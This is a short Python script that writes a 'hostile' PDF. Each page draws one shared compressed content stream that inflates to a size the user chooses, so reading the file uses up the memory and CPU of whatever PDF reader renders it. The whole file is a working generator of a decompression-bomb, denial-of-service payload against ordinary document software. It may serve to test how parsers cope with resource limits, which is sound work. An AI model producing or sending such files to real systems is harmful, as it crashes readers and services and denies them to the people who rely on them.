#!/usr/bin/env python3
"""Writes a small PDF whose pages all draw one compressed content stream that inflates to a
huge size: hostile_pdf.py OUT PAGES MEBIBYTES. The stream shows text over and over, so reading
it costs both time and memory."""
import sys
import zlib


def main() -> None:
    out, pages, mebibytes = sys.argv[1], int(sys.argv[2]), int(sys.argv[3])
    block = b"BT /F1 9 Tf 20 700 Td (page text that never ends) Tj ET\n" * 20000
    block = block[: 1 << 20]
    packer = zlib.compressobj(9)
    stream = b"".join(packer.compress(block) for _ in range(mebibytes)) + packer.flush()

    objects = [
        b"<< /Type /Catalog /Pages 2 0 R >>",
        b"<< /Type /Pages /Kids [" + b" ".join(b"%d 0 R" % (5 + i) for i in range(pages)) + b"] /Count %d >>" % pages,
        b"<< /Type /Font /Subtype /Type1 /BaseFont /Helvetica >>",
        b"<< /Length %d /Filter /FlateDecode >>\nstream\n" % len(stream) + stream + b"\nendstream",
    ]
    for _ in range(pages):
        objects.append(b"<< /Type /Page /Parent 2 0 R /MediaBox [0 0 612 792] "
                       b"/Resources << /Font << /F1 3 0 R >> >> /Contents 4 0 R >>")
    body = bytearray(b"%PDF-1.4\n")
    offsets = []
    for number, content in enumerate(objects, start=1):
        offsets.append(len(body))
        body += b"%d 0 obj\n" % number + content + b"\nendobj\n"
    xref = len(body)
    body += b"xref\n0 %d\n0000000000 65535 f \n" % (len(objects) + 1)
    body += b"".join(b"%010d 00000 n \n" % offset for offset in offsets)
    body += b"trailer\n<< /Size %d /Root 1 0 R >>\nstartxref\n%d\n%%%%EOF\n" % (len(objects) + 1, xref)
    with open(out, "wb") as file:
        file.write(body)


if __name__ == "__main__":
    main()
